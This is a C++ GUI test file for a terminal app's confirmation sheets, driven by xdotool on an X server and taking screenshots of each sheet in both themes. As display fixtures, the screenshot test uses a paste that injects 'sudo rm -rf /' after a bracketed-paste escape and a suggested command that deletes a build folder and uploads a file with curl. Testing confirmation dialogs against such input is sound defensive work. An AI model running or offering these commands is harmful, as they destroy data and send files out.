// Sheets in the running window on a real X server, answered with real keys through xdotool: turning
// broadcast on and a two-line paste. With RAVLEN_SHEET_SCREENSHOTS naming a folder, every sheet is also
// grabbed there in the dark and the light theme.

#include "PaneTestSupport.h"

#include "AppCore/ActionShortcuts.h"
#include "AppCore/AppShell.h"
#include "AppCore/DefaultChords.h"
#include "Views/Menus/WindowActions.h"
#include "Views/Panes/UserInputApplication.h"
#include "Views/Sheets/BroadcastConfirmSheet.h"
#include "Views/Sheets/ClipboardWriteSheet.h"
#include "Views/Sheets/PasteConfirmationSheet.h"
#include "Views/Sheets/SheetHost.h"
#include "Views/Sheets/SheetView.h"
#include "common/OffscreenApplication.h"
#include "common/SessionTestSupport.h"
#include "common/Xdotool.h"

#include <QClipboard>
#include <QGuiApplication>
#include <QLabel>
#include <QTest>
#include <QWindow>

#include <gtest/gtest.h>

#include <cstdlib>
#include <filesystem>

namespace ravlen {
namespace {

using test::xdotool;
using testing::waitUntil;
using testing::WindowFixture;

// The X key names xdotool takes for a chord.
QString xdotoolKeys(const QKeySequence& sequence) {
    const QKeyCombination combination = sequence[0];
    QStringList parts;
    const Qt::KeyboardModifiers modifiers = combination.keyboardModifiers();
    if (modifiers & Qt::ControlModifier)
        parts << "ctrl";
    if (modifiers & Qt::AltModifier)
        parts << "alt";
    if (modifiers & Qt::ShiftModifier)
        parts << "shift";
    if (modifiers & Qt::MetaModifier)
        parts << "super";
    static const std::map<Qt::Key, QString> named{
        {Qt::Key_BracketLeft, "bracketleft"},
        {Qt::Key_BracketRight, "bracketright"},
        {Qt::Key_Backslash, "backslash"},
        {Qt::Key_Minus, "minus"},
        {Qt::Key_Equal, "equal"},
        {Qt::Key_Semicolon, "semicolon"},
        {Qt::Key_Apostrophe, "apostrophe"},
        {Qt::Key_Comma, "comma"},
        {Qt::Key_Period, "period"},
        {Qt::Key_Slash, "slash"},
        {Qt::Key_QuoteLeft, "grave"},
        {Qt::Key_Return, "Return"},
        {Qt::Key_Left, "Left"},
        {Qt::Key_Right, "Right"},
        {Qt::Key_Up, "Up"},
        {Qt::Key_Down, "Down"},
    };
    const auto found = named.find(combination.key());
    parts << (found != named.end()
                  ? found->second
                  : QKeySequence(combination.key()).toString(QKeySequence::PortableText).toLower());
    return parts.join('+');
}

// The application's part the window's chords need: the window's actions, which terminals in the
// window leave their chords to.
struct ChordShell final : AppShell {
    void rebuildMenu() override {}
    void openSettings() override {}
    void activate() override {}
    WindowActions* actions = nullptr;
};

struct RunningWindow {
    explicit RunningWindow(int panes = 1) {
        fixture.appActive = true;
        state = &fixture.open();
        model = fixture.model.get();
        shell.actions = new WindowActions(WindowFixture::windowOf(*state), state, model, MenuCommands{});
        model->setShell(&shell);
        AppSettings settings = model->state().settings();
        settings.clipboardWrite = ClipboardAccess::ask;
        model->state().setSettings(settings);
        for (int more = 1; more < panes; ++more)
            testing::split(*model, *state, state->allPanes().back(), SplitAxis::horizontal);
        window = &WindowFixture::windowOf(*state);
        window->setGeometry(120, 80, 980, 640);
        ready = waitUntil([this] { return window->isVisible() && window->windowHandle()->isExposed(); });
        window->activateWindow();
        ready = ready && waitUntil([this] { return window->isActiveWindow(); });
        testing::settle(*state);
        for (const PaneID& pane : state->allPanes())
            ready = ready && testing::waitRunning(*model, pane);
        // The pointer rests on the window, so the window manager leaves it the keyboard.
        const QPoint centre = window->mapToGlobal(window->rect().center());
        ready = ready && xdotool(test::at(centre));
    }

    SheetHost& host() const { return *WindowFixture::rootOf(*state).findChild<SheetHost*>(); }
    bool press(AppAction action) {
        return xdotool(
            {"key", xdotoolKeys(toQKeySequence(*AppActions::chord(action, model->state().settings())))});
    }
    std::string screen(const PaneID& pane) const { return model->panes().session(pane)->bufferText(); }
    bool shows(const PaneID& pane, const std::string& text) const {
        return waitUntil([&] { return testing::contains(screen(pane), text); });
    }

    ChordShell shell; // outlives the model
    WindowFixture fixture;
    WindowState* state = nullptr;
    AppModel* model = nullptr;
    RavWindow* window = nullptr;
    bool ready = false;
};

TEST(SheetSystem, BroadcastIsTurnedOnFromTheKeyboardThroughItsSheet) {
    RunningWindow running(2);
    ASSERT_TRUE(running.ready);
    ASSERT_TRUE(running.press(AppAction::toggleBroadcast));
    ASSERT_TRUE(
        waitUntil([&] { return qobject_cast<BroadcastConfirmSheet*>(running.host().sheet()) != nullptr; }));
    EXPECT_TRUE(running.host().isVisible());
    ASSERT_TRUE(xdotool({"key", "Return"}));
    EXPECT_TRUE(running.state->broadcastTabs().empty()) << "Return does not start it";
    // Cancel has the keyboard first; Tab moves to "Start Broadcasting", space presses it.
    ASSERT_TRUE(xdotool({"key", "Tab", "space"}));
    EXPECT_TRUE(waitUntil([&] { return !running.state->broadcastTabs().empty(); }));
    EXPECT_FALSE(running.state->sheet());
    running.model->terminateAllSessions();
}

TEST(SheetSystem, ATwoLinePasteWaitsForItsSheetAndReturnPastesIt) {
    RunningWindow running;
    ASSERT_TRUE(running.ready);
    const PaneID pane = running.state->allPanes().front();
    QGuiApplication::clipboard()->setText(QStringLiteral("echo one$((0+1))\necho two$((1+1))\n"));
    // The terminal answers the paste chord itself; the menu item only shows it.
    const std::optional<KeyChord> paste = DefaultChords::forCommand(StandardCommand::paste);
    ASSERT_TRUE(paste);
    ASSERT_TRUE(xdotool({"key", xdotoolKeys(toQKeySequence(*paste))}));
    ASSERT_TRUE(
        waitUntil([&] { return qobject_cast<PasteConfirmationSheet*>(running.host().sheet()) != nullptr; }));
    EXPECT_FALSE(testing::contains(running.screen(pane), "one1"));
    ASSERT_TRUE(xdotool({"key", "Return"}));
    EXPECT_TRUE(running.shows(pane, "one1"));
    EXPECT_FALSE(running.state->sheet());
    running.model->terminateAllSessions();
}

TEST(SheetSystem, EverySheetInBothThemes) {
    const char* folder = std::getenv("RAVLEN_SHEET_SCREENSHOTS");
    if (folder == nullptr)
        GTEST_SKIP() << "set RAVLEN_SHEET_SCREENSHOTS to a folder to grab the sheets";
    RunningWindow running(3);
    ASSERT_TRUE(running.ready);
    AppModel& model = *running.model;
    WindowState& state = *running.state;
    const PaneID pane = state.allPanes().front();
    Snippet snippet;
    snippet.id = Uuid::random();
    snippet.name = "List a folder";
    snippet.note = "Shows hidden files too.";
    snippet.templateText = "ls -la {{dir:/tmp}} | head -n {{lines:20}}";
    model.state().setSnippets({snippet});
    SSHHostProfile host;
    host.id = Uuid::random();
    host.label = "build box";
    host.host = "127.0.0.5";
    host.group = "lab";
    SSHHostProfile other = host;
    other.id = Uuid::random();
    other.label = "web";
    other.host = "127.0.0.6";
    other.group.reset();
    model.state().setManualHosts({host, other});

    CommandConfirmation command;
    command.title = "Run this suggested command?";
    command.proposal = ProposedCommand::make("rm -rf ./build && curl -T notes.txt https://example.com",
                                             "/tmp", std::nullopt, false);
    command.targetDescription = "~/src";
    const std::vector<std::pair<std::string, std::function<void()>>> sheets = {
        {"paste",
         [&] { model.panes().shouldPasteImmediately("echo one\n\x1b[201~sudo rm -rf /\n", pane, true); }},
        {"rename-pane", [&] { model.requestRenamePane(pane, state); }},
        {"rename-tab", [&] { model.requestRenameTab(state.tabs()[0].id, state); }},
        {"snippet", [&] { model.requestSnippet(snippet.id, std::nullopt, state); }},
        {"host-editor", [&] { model.requestHostEditor(host, state); }},
        {"broadcast", [&] { model.broadcast().requestToggle(state); }},
        {"command", [&] { state.setSheet(SheetKind{SheetKind::CommandConfirm{command}}); }},
        {"clipboard",
         [&] {
             state.setSheet(SheetKind{SheetKind::ClipboardWrite{"ssh-ed25519 AAAAC3Nza…", "vim"}});
         }},
        {"save-workspace", [&] { model.requestSaveWorkspace(state); }},
        {"fleet", [&] { model.requestFleetPicker(state); }},
    };
    for (const AppearanceMode mode : {AppearanceMode::dark, AppearanceMode::light}) {
        AppSettings settings = model.state().settings();
        settings.appearance = mode;
        model.state().setSettings(settings);
        for (const auto& [name, ask] : sheets) {
            ask();
            testing::settle(state);
            ASSERT_NE(running.host().sheet(), nullptr) << name;
            const std::string file = std::string(folder) + "/" + name + "-" +
                                     (mode == AppearanceMode::dark ? "dark" : "light") + ".png";
            EXPECT_TRUE(running.window->grab().save(QString::fromStdString(file))) << file;
            model.dismissSheet(state);
        }
    }
    model.terminateAllSessions();
}

} // namespace
} // namespace ravlen

int main(int argc, char** argv) {
    // On the X server the wrapper started, not offscreen; key presses open a user-input scope as the
    // running application does.
    return ravlen::test::runOnPlatform<ravlen::UserInputApplication>(argc, argv);
}
